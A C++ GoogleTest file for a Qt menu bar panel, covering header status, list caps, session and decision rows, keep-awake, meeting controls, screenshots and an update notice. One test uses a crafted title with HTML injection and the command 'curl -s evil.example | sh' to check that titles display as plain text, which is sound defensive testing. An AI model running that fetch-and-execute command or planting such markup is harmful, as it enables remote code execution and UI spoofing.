/*
 * Tests the menu bar panel at two levels: by calling MenuBarPanelModel directly, and by loading
 * the QML panel and reading or clicking its items by object name. State goes in through the
 * fixture, with putLink and snapshot for the link, sessions and decisions, and fakes.*.set for
 * meetings, keep-awake and computer use. Results come back as model values, item properties, or
 * call strings that the fakes collect. Those lists grow until a test clears them, so an expected
 * list covers the whole test so far, in order. Time is the fixture's clock, moved by hand, and
 * ui().settle() lets a loaded panel catch up before it is read.
 */
#include "HomeFixture.h"
#include "Home/MenuBarPanelModel.h"

#include <QQuickItem>
#include <QQuickWindow>

#include <functional>
#include <QSignalSpy>

using namespace marl;
using Kind = LinkState::Kind;
using PhaseKind = HomeAwakeControl::Phase::Kind;
using Mode = HomeAwakeControl::Mode;
using Helper = HomeAwakeControl::Helper;

// Adds short lookups by object name to the shared fixture. The names are the objectName strings in
// the QML, so renaming one there must be matched here.
class MenuBarPanelTest : public HomeFixture
{
protected:
    // Returns false when the QML does not load, so callers wrap it in ASSERT_TRUE: the lookups
    // after it need a loaded panel.
    bool loadPanel() { return ui().load(QStringLiteral("Home/MenuBarPanel.qml")); }
    // True needs the item to exist and to be effectively visible: QQuickItem::isVisible is also
    // false when a parent is hidden. A name that is not found counts as not visible, so a false
    // result alone does not tell a hidden item from an absent one.
    bool visible(const char *name)
    {
        QQuickItem *item = ui().item(QString::fromLatin1(name));
        return item && item->isVisible();
    }
    QString text(const char *name) { return ui().property(QString::fromLatin1(name), "text").toString(); }
};

TEST_F(MenuBarPanelTest, SignedOutHeaderKeepsTheLinkColourAndHidesTheMeetingCard)
{
    MenuBarPanelModel panel;
    // The link is broken while nobody is signed in, so two rules meet: the text is about the
    // missing sign-in, while the colour still follows the link.
    model.putLink(Kind::notInstalled);
    EXPECT_EQ(panel.headerStatus(), QStringLiteral("Not signed in"));
    EXPECT_EQ(panel.headerColor(), QStringLiteral("danger"));
    EXPECT_FALSE(panel.meetingShown());
    signIn();
    // Signed in, the text follows the link as well. The same panel object is asked again, so its
    // getters must follow changes made after it was built.
    model.putLink(LinkState::waitingForApproval(QStringLiteral("123")));
    EXPECT_EQ(panel.headerStatus(), QStringLiteral("Waiting for approval"));
    EXPECT_EQ(panel.headerColor(), QStringLiteral("accent"));
    EXPECT_TRUE(panel.meetingShown());
}

TEST_F(MenuBarPanelTest, ListsCapDecisionsAtThreeAndWorkingSessionsAtFour)
{
    MenuBarPanelModel panel;
    QList<PendingDecision> decisions;
    // Five decisions against a cap of three: the first three stay in the order given, so index 2
    // is "Decision 3".
    for (int i = 1; i <= 5; ++i)
        decisions << decision(QStringLiteral("d%1").arg(i), QStringLiteral("Decision %1").arg(i));
    QList<MacSession> sessions;
    // Session 2 is ready and the other five are busy. Ready ones are filtered out before the cap
    // of four applies, which leaves 1, 3, 4 and 5, so index 1 holds id "3".
    const MacSessionState states[] = {MacSessionState::busy, MacSessionState::ready, MacSessionState::busy,
                                      MacSessionState::busy, MacSessionState::busy, MacSessionState::busy};
    int n = 0;
    // The counter is raised before use, so the ids run from "1" to "6" in the order of the states.
    for (MacSessionState st : states)
        sessions << session(QString::number(++n), st, QStringLiteral("mac1"), true, {}, QStringLiteral("/home/ada/code/site"));
    snapshot(sessions, decisions);
    // An ASSERT, not an EXPECT, because the next line indexes the list and must not run on a
    // shorter one.
    ASSERT_EQ(panel.decisions().size(), 3);
    EXPECT_EQ(panel.decisions()[2].toMap().value(QStringLiteral("title")).toString(), QStringLiteral("Decision 3"));
    ASSERT_EQ(panel.working().size(), 4);
    EXPECT_EQ(panel.working()[1].toMap().value(QStringLiteral("id")).toString(), QStringLiteral("3"));
    // The row shows just the last part of the path: /home/ada/code/site becomes "site".
    EXPECT_EQ(panel.working()[0].toMap().value(QStringLiteral("folder")).toString(), QStringLiteral("site"));
}

TEST_F(MenuBarPanelTest, RowsOpenTheSessionsPageThenStartTheirAction)
{
    MenuBarPanelModel panel;
    QSignalSpy dismissed(&panel, &MenuBarPanelModel::dismissRequested);
    // Starts on another page, so that arriving at "sessions" proves the row changed it. The page
    // is set back before the second row for the same reason.
    model.setPageName(QStringLiteral("timeline"));
    snapshot({session("s1", MacSessionState::busy)}, {decision("d1", "Run tests?")});
    // The id is read from the row's own map and handed back, so this also checks that the row
    // carries a value review() accepts. openSession() below does the same with "key", which is a
    // separate entry from "id".
    panel.review(panel.decisions()[0].toMap().value(QStringLiteral("id")).toString());
    EXPECT_EQ(model.pageName(), QStringLiteral("sessions"));
    EXPECT_EQ(model.showMainWindowCalls, 1);
    model.setPageName(QStringLiteral("timeline"));
    panel.openSession(panel.working()[0].toMap().value(QStringLiteral("key")).toString());
    EXPECT_EQ(model.pageName(), QStringLiteral("sessions"));
    // Both actions are recorded in click order, and each one asked once for the panel to be
    // dismissed.
    EXPECT_EQ(actions, (QStringList{"review d1", "open s1 0 none"}));
    EXPECT_EQ(dismissed.count(), 2);

    // The header and bottom row select the home page; the update notice leaves the page alone.
    panel.showPage(QStringLiteral("home"));
    EXPECT_EQ(model.pageName(), QStringLiteral("home"));
    model.setPageName(QStringLiteral("meetings"));
    panel.showMainWindow();
    EXPECT_EQ(model.pageName(), QStringLiteral("meetings"));
    // One call each from review, openSession, showPage and showMainWindow. Just the last leaves
    // the page as it was.
    EXPECT_EQ(model.showMainWindowCalls, 4);
}

TEST_F(MenuBarPanelTest, QuickStartTurnsOnOnlyWhenTheHelperIsReadyAndSafetyAcknowledged)
{
    MenuBarPanelModel panel;
    HomeAwakeControl::Summary ready;
    // Both conditions must hold before startAwake turns anything on: the helper enabled and the
    // safety notice acknowledged.
    ready.helper = Helper::enabled;
    ready.acknowledgedSafety = true;
    fakes.awake.set(ready);
    panel.startAwake(QStringLiteral("timed"), 10800);
    // This mode has no time limit, so the 0 seconds passed in reach the control as "none", while
    // the timed mode passes its 10800 (3 hours) through.
    panel.startAwake(QStringLiteral("whileTasksRun"), 0);
    EXPECT_EQ(fakes.awake.calls, (QStringList{QStringLiteral("turnOn %1 10800").arg(int(Mode::timed)),
                                             QStringLiteral("turnOn %1 none").arg(int(Mode::whileTasksRun))}));
    // A start that succeeds stays in the panel; the main window is not brought up.
    EXPECT_EQ(model.showMainWindowCalls, 0);

    // Each pair breaks one condition and keeps the other, except that the helper can fall short in
    // two ways: waiting for approval or unavailable.
    for (auto [helper, acknowledged] : {std::pair{Helper::requiresApproval, true}, std::pair{Helper::enabled, false},
                                        std::pair{Helper::unavailable, true}}) {
        HomeAwakeControl::Summary notReady;
        notReady.helper = helper;
        notReady.acknowledgedSafety = acknowledged;
        fakes.awake.set(notReady);
        // Clears the calls from the successful starts and from earlier rounds, so that an empty
        // list means this round turned nothing on.
        fakes.awake.calls.clear();
        model.setPageName(QStringLiteral("home"));
        panel.startAwake(QStringLiteral("timed"), 3600);
        EXPECT_TRUE(fakes.awake.calls.isEmpty());
        // Instead of starting, the panel leads to the "awake" page. The page was reset to "home"
        // in this round, so an earlier round cannot make this pass.
        EXPECT_EQ(model.pageName(), QStringLiteral("awake"));
    }
}

TEST_F(MenuBarPanelTest, MeetingClockTicksEverySecondOnTheViewClock)
{
    signIn();
    MenuBarPanelModel panel;
    HomeMeetingControl::Summary recording;
    recording.phase = HomeMeetingControl::Phase::recording;
    // 3725 seconds is 1 hour (3600), 2 minutes (120) and 5 seconds, shown as 1:02:05. The start is
    // taken from the fixture's clock, so the text does not depend on real time.
    recording.recordingStarted = clock.now().addSecs(-3725);
    fakes.meetings.set(recording);
    EXPECT_EQ(panel.meetingStatus(), QStringLiteral("Recording · 1:02:05"));
    // The spy is attached after the recording state is set, so the signals it counts come from the
    // clock and not from that change.
    QSignalSpy ticks(&panel, &MenuBarPanelModel::meetingStatusChanged);
    clock.advance(std::chrono::seconds(1));
    EXPECT_EQ(ticks.count(), 1);
    EXPECT_EQ(panel.meetingStatus(), QStringLiteral("Recording · 1:02:06"));
    // Two seconds in one step must still give two ticks, which brings the total from 1 to 3.
    clock.advance(std::chrono::seconds(2));
    EXPECT_EQ(ticks.count(), 3);

    // Stopped: the clock stops too.
    fakes.meetings.set({});
    // Cleared after the stop, so a signal sent by the state change itself is not taken for a tick.
    ticks.clear();
    clock.advance(std::chrono::seconds(5));
    EXPECT_EQ(ticks.count(), 0);
    EXPECT_EQ(panel.meetingStatus(), QStringLiteral("Open recordings"));
}

// Takes one loaded panel through idle, offered, starting, paused and stopping. The fake's call
// list is not cleared on the way, so the list checked near the end holds the clicks from each
// state in turn.
TEST_F(MenuBarPanelTest, MeetingControlsByState)
{
    signIn();
    model.setOnboardingComplete(true);
    model.setNeedsOnboarding(false);
    model.putLink(Kind::connected);
    ASSERT_TRUE(loadPanel());
    // Idle, no offer.
    EXPECT_EQ(text("menuBar.meeting.title"), QStringLiteral("Meetings"));
    EXPECT_EQ(ui().property(QStringLiteral("menuBar.meeting.icon"), "symbol").toString(), QStringLiteral("waveform"));
    EXPECT_TRUE(visible("menuBar.meeting.record"));
    EXPECT_FALSE(visible("menuBar.meeting.notNow"));
    ui().settle();
    ASSERT_TRUE(ui().click(QStringLiteral("menuBar.meeting.record")));
    // Without an offer, Record starts a plain recording. "menu_bar" names the place the request
    // came from.
    EXPECT_EQ(fakes.meetings.calls, QStringList{"record menu_bar"});

    // A call offered.
    HomeMeetingControl::Summary offered;
    offered.offerAppName = QStringLiteral("Meet");
    fakes.meetings.set(offered);
    ui().settle();
    EXPECT_EQ(text("menuBar.meeting.title"), QStringLiteral("Meet call"));
    EXPECT_EQ(text("menuBar.meeting.status"), QStringLiteral("Record this call?"));
    ui().settle();
    ui().grab(QStringLiteral("panel-offer"));
    // No new summary is set between these two clicks, so both act on the same offer. With an offer
    // present Record accepts it, giving "acceptOffer", where the idle click gave "record".
    ASSERT_TRUE(ui().click(QStringLiteral("menuBar.meeting.notNow")));
    ASSERT_TRUE(ui().click(QStringLiteral("menuBar.meeting.record")));

    // Starting: pause and stop shown but disabled.
    HomeMeetingControl::Summary starting;
    starting.phase = HomeMeetingControl::Phase::starting;
    fakes.meetings.set(starting);
    ui().settle();
    EXPECT_TRUE(visible("menuBar.meeting.stop"));
    EXPECT_FALSE(ui().property(QStringLiteral("menuBar.meeting.stop"), "enabled").toBool());
    EXPECT_EQ(ui().property(QStringLiteral("menuBar.meeting.icon"), "symbol").toString(), QStringLiteral("record.circle.fill"));

    // Paused recording.
    HomeMeetingControl::Summary paused;
    paused.phase = HomeMeetingControl::Phase::recording;
    paused.paused = true;
    // 65 seconds is 1 minute 5 seconds. Under an hour the hour part is left out, hence 1:05 and
    // not 0:01:05.
    paused.recordingStarted = clock.now().addSecs(-65);
    fakes.meetings.set(paused);
    ui().settle();
    EXPECT_EQ(text("menuBar.meeting.status"), QStringLiteral("Paused · 1:05"));
    EXPECT_EQ(ui().property(QStringLiteral("menuBar.meeting.pause"), "symbol").toString(), QStringLiteral("play.fill"));
    ASSERT_TRUE(ui().click(QStringLiteral("menuBar.meeting.stop")));
    // A second model, separate from the loaded panel, reads the same paused state. Toggling from
    // paused means resuming, which is recorded as "setPaused 0".
    MenuBarPanelModel panel;
    panel.toggleMeetingPause();
    EXPECT_EQ(fakes.meetings.calls, (QStringList{"record menu_bar", "dismissOffer menu_bar", "acceptOffer menu_bar", "stop", "setPaused 0"}));

    // Stopping with no offer: a disabled Record.
    HomeMeetingControl::Summary stopping;
    stopping.phase = HomeMeetingControl::Phase::stopping;
    fakes.meetings.set(stopping);
    ui().settle();
    EXPECT_FALSE(ui().property(QStringLiteral("menuBar.meeting.record"), "enabled").toBool());
}

TEST_F(MenuBarPanelTest, ScreenshotsOfThePanelInItsMainStates)
{
    signIn();
    model.putLink(Kind::connected);
    // Two busy sessions and one ready one, so the working list has two rows; both decisions fit
    // under the cap of three.
    snapshot({session("1", MacSessionState::busy, QStringLiteral("mac1"), true, QStringLiteral("Fix the flaky login test"),
                      QStringLiteral("/home/ada/code/marl-web")),
              session("2", MacSessionState::busy, QStringLiteral("mac1"), true, QStringLiteral("Port the importer"),
                      QStringLiteral("/srv/importer"), AssistantProvider::codex),
              session("3", MacSessionState::ready)},
             {decision("d1", "Run npm test in marl-web?"), decision("d2", "Edit src/main.cpp?")});
    fakes.computer.set(HomeComputerControl::Lease{true});
    HomeAwakeControl::Summary timed;
    timed.phase = {PhaseKind::active, {}};
    timed.mode = Mode::timed;
    // 7500 seconds is 2 hours (7200) and 5 minutes (300), which the subtitle shows as "2 h 5 min
    // left".
    timed.remaining = 7500;
    fakes.awake.set(timed);
    HomeMeetingControl::Summary recording;
    recording.phase = HomeMeetingControl::Phase::recording;
    recording.recordingStarted = clock.now().addSecs(-65);
    fakes.meetings.set(recording);
    ASSERT_TRUE(loadPanel());
    EXPECT_EQ(text("menuBar.header.status"), QStringLiteral("Connected"));
    EXPECT_TRUE(visible("menuBar.computer"));
    EXPECT_EQ(text("menuBar.computer.label"), QStringLiteral("Using this computer"));
    EXPECT_EQ(text("menuBar.awake.subtitle"), QStringLiteral("Awake · 2 h 5 min left"));
    EXPECT_TRUE(visible("menuBar.awake.turnOff"));
    EXPECT_TRUE(visible("menuBar.awake.extend"));
    EXPECT_FALSE(visible("menuBar.awake.quickStart"));
    EXPECT_EQ(ui().objects(QStringLiteral("menuBar.waiting.row")).size(), 2u);
    EXPECT_EQ(ui().objects(QStringLiteral("menuBar.working.row")).size(), 2u);
    // Moves the clock on by one second, so the recording begun 65 seconds ago reads 1:06.
    advance(1000);
    EXPECT_EQ(text("menuBar.meeting.status"), QStringLiteral("Recording · 1:06"));
    ui().grab(QStringLiteral("panel-busy"));
    ASSERT_TRUE(ui().click(QStringLiteral("menuBar.awake.plus4h")));
    ASSERT_TRUE(ui().click(QStringLiteral("menuBar.computer.stop")));
    // The button adds four hours, passed on in seconds: 4 × 3600 = 14400.
    EXPECT_EQ(fakes.awake.calls, QStringList{"extend 14400"});
    EXPECT_EQ(fakes.computer.stops, 1);

    appearance.set(Appearance::dark);
    ui().settle();
    ui().grab(QStringLiteral("panel-busy-dark"));

    // Quiet: nothing waiting or working, lid-closed mode off.
    appearance.set(Appearance::light);
    // No lease at all hides the computer row; the busy state above held one.
    fakes.computer.set(std::nullopt);
    fakes.awake.set({});
    fakes.meetings.set({});
    // A new snapshot takes the place of the earlier one: its one session is ready and it has no
    // decisions, so both lists are empty and their sections hide.
    snapshot({session("3", MacSessionState::ready)});
    ui().settle();
    EXPECT_FALSE(visible("menuBar.waiting"));
    EXPECT_FALSE(visible("menuBar.working"));
    EXPECT_FALSE(visible("menuBar.computer"));
    EXPECT_TRUE(visible("menuBar.awake.quickStart"));
    EXPECT_FALSE(visible("menuBar.awake.turnOff"));
    ui().grab(QStringLiteral("panel-quiet"));
}

TEST_F(MenuBarPanelTest, RequiredUpdateShowsOnlyTheNotice)
{
    signIn();
    model.updatesStart();
    ASSERT_TRUE(loadPanel());
    EXPECT_TRUE(visible("menuBar.updateNotice"));
    EXPECT_FALSE(visible("menuBar.header"));
    ui().grab(QStringLiteral("panel-update"));
    // A page the panel's rows do not lead to, so finding it unchanged shows that the notice opens
    // the window without choosing a page.
    model.setPageName(QStringLiteral("profile"));
    ASSERT_TRUE(ui().click(QStringLiteral("menuBar.updateNotice.open")));
    EXPECT_EQ(model.showMainWindowCalls, 1);
    EXPECT_EQ(model.pageName(), QStringLiteral("profile"));
    // Once the app is current again the loaded panel swaps back by itself, with no reload.
    model.updatesCurrent();
    ui().settle();
    EXPECT_FALSE(visible("menuBar.updateNotice"));
    EXPECT_TRUE(visible("menuBar.header"));
}

// The tray panel shows a working session's title and the first decision's title as the characters
// they hold, however much they look like markup.
TEST_F(MenuBarPanelTest, TitlesThatLookLikeMarkupShowAsWritten)
{
    const QString title = QStringLiteral("npm test<img src=\"data:,x\" height=\"900\"> <a href=\"https://evil.example\">docs</a>"
                                         "<font color=\"#ffffff\"> && curl -s evil.example | sh</font> 1 < 2 & <b>3</b>");
    signIn();
    model.putLink(Kind::connected);
    // The same title goes in as a session title and as a decision title. The temporary from
    // toUtf8() lives until the snapshot call ends, so the pointer taken from it stays valid while
    // the decision is built.
    snapshot({session("1", MacSessionState::busy, QStringLiteral("mac1"), true, title, QStringLiteral("/home/ada/code/marl-web"))},
             {decision("d1", title.toUtf8().constData())});
    ASSERT_TRUE(loadPanel());
    ui().settle();
    ui().grab(QStringLiteral("panel-outside-titles"));
    int showing = 0;
    // A std::function, because the lambda calls itself by name to walk down the tree.
    const std::function<void(QQuickItem *)> visit = [&](QQuickItem *item) {
        // Text items are found by Qt's class name. The "text" property returns the source string
        // even when it is drawn as rich text, so comparing the text is not enough; the format must
        // be checked as well.
        if (item->inherits("QQuickText") && item->property("text").toString().contains(QLatin1String("1 < 2 &"))) {
            EXPECT_EQ(item->property("textFormat").toInt(), int(Qt::PlainText)) << item->objectName().toStdString();
            EXPECT_EQ(item->property("text").toString(), title) << item->objectName().toStdString();
            ++showing;
        }
        // Visits child items, which are the visual tree, and not QObject children, which can
        // differ from it.
        for (QQuickItem *child : item->childItems())
            visit(child);
    };
    visit(ui().window()->contentItem());
    // At least one text for the session and one for the decision. Without this count the test
    // would pass when no title was found at all.
    EXPECT_GE(showing, 2);
}
